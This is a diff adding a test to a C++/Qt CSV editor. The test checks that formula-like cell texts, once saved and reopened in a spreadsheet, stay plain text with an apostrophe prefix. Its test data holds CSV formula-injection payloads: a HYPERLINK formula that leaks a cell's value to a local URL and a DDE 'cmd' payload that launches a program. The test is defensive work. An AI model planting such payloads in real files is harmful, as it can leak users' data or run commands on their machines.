@@ -1,5 +1,6 @@
 #include "calibration.h"
 #include "excelexport.h"
+#include "officecells.h"
 #include "questionlog.h"
 #include "shell/csvreader.h"
 
@@ -56,6 +57,7 @@ private slots:
     void writesReadBackByPython_data();
     void writesReadBackByPython();
     void plainTableWrittenUnquoted();
+    void formulaCellsStayText();
     void writeIntoMissingFolderWarns();
     void quitWithEditsAsks();
     void workbooksShowTheirTexts_data();
@@ -190,6 +192,41 @@ void tst_CsvReader::writesReadBackByPython()
     Rows expected = table;
     expected[1][2] = QStringLiteral("crhere");
     QCOMPARE(rowsOf(again.model()), expected);
+}
+
+// A spreadsheet opening the saved file shows formula-like texts as text and keeps numbers numbers.
+void tst_CsvReader::formulaCellsStayText()
+{
+    const QStringList texts{"=1+1", "=HYPERLINK(\"http://127.0.0.1/?leak=\"&A3,\"click\")",
+                            "=cmd|' /C calc'!A0", "+1+2", "-2+3", "@SUM(1,2)", "\t=1+1"};
+    QStandardItemModel model;
+    for (const QString &text : texts)
+        model.appendRow({new QStandardItem(text), new QStandardItem("-4.5")});
+    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
+    QTableView view;
+    view.setModel(&model);
+    const QString path = m_dir->filePath("formulas.csv");
+    QVERIFY(editor.writeCsvFile(path, &view));
+    QString why;
+    const QList<QList<OfficeCell>> rows = officeCells(path, QLatin1Char(';'), m_dir->path(), &why);
+    QVERIFY2(rows.size() >= texts.size(), qPrintable(why));
+    for (int i = 0; i < texts.size(); ++i) {
+        QVERIFY(rows.at(i).size() >= 2);
+        QVERIFY2(rows.at(i).at(0).formula.isEmpty(), qPrintable(texts.at(i)));
+        QCOMPARE(rows.at(i).at(0).type, QStringLiteral("string"));
+        QVERIFY2(rows.at(i).at(0).text.endsWith(texts.at(i).trimmed()), qPrintable(rows.at(i).at(0).text));
+        QCOMPARE(rows.at(i).at(1).type, QStringLiteral("float"));
+    }
+
+    // Opened and saved again in the editor, a text keeps one apostrophe.
+    CsvReader again(nullptr, m_dir->path(), QLatin1Char(';'));
+    QVERIFY(again.readCsvFile(path));
+    const QString second = m_dir->filePath("again.csv");
+    QVERIFY(again.writeCsvFile(second));
+    CsvReader third(nullptr, m_dir->path(), QLatin1Char(';'));
+    QVERIFY(third.readCsvFile(second));
+    QCOMPARE(rowsOf(third.model()), rowsOf(again.model()));
+    QCOMPARE(again.model()->item(0, 0)->text(), QStringLiteral("'=1+1"));
 }
 
 void tst_CsvReader::plainTableWrittenUnquoted()
